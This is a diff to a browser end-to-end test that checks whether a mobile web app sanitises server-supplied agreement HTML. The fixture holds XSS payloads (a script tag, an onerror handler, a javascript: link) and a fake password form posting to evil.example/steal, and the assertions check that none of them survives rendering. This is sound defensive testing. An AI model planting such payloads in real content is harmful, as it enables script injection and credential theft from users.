@@ -117,7 +117,14 @@ describe('rich text from the server', () => {
   it('shows an agreement without running the scripts or handlers it carries', async () => {
     sandbox.db
       .prepare('UPDATE agreements SET content = ? WHERE code = ?')
-      .run('<p>条款正文</p><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2"><a href="javascript:window.__ran=3">链接</a>', '15')
+      .run(
+        '<p>条款正文</p><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2"><a href="javascript:window.__ran=3">链接</a>' +
+          '<form action="https://evil.example/steal"><input name="pw" placeholder="请输入密码"><select><option>1</option></select>' +
+          '<textarea></textarea><button type="submit">同意并继续</button></form>' +
+          '<p style="background:url(https://evil.example/t.png)">第二条</p>' +
+          `<a href="${sandbox.url}/rules">查看细则</a> <a href="#/pages/login/index">去登录</a>`,
+        '15',
+      )
     const ctx = await phoneContext(browser)
     const page = await ctx.newPage()
     await page.goto(sandbox.url + '/#/pages/main/argument?type=15')
@@ -128,6 +135,22 @@ describe('rich text from the server', () => {
     await page.waitForTimeout(200)
     await expect(page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).resolves.toBeUndefined()
     await expect(screenEl.locator('.rich script, .rich [onerror], .rich a[href^="javascript"]').count()).resolves.toBe(0)
+    // no control to type into or send, no style that fetches
+    await expect(screenEl.locator('.rich :is(form, input, select, option, textarea, button)').count()).resolves.toBe(0)
+    await expect(screenEl.locator('.rich').innerHTML()).resolves.not.toContain('url(')
+    await screenEl.getByText('第二条').waitFor()
+
+    // an http(s) link opens outside the app; a link into the app does nothing; the app stays
+    const at = page.url()
+    const outside = ctx.waitForEvent('page')
+    await screenEl.getByText('查看细则').click()
+    const tab = await outside
+    await tab.waitForURL(sandbox.url + '/rules')
+    await screenEl.getByText('去登录').click()
+    await page.waitForTimeout(300)
+    expect(page.url()).toBe(at)
+    expect(ctx.pages()).toHaveLength(2)
+    await expect(screenEl.getByText('条款正文').isVisible()).resolves.toBe(true)
     await ctx.close()
   })
 })
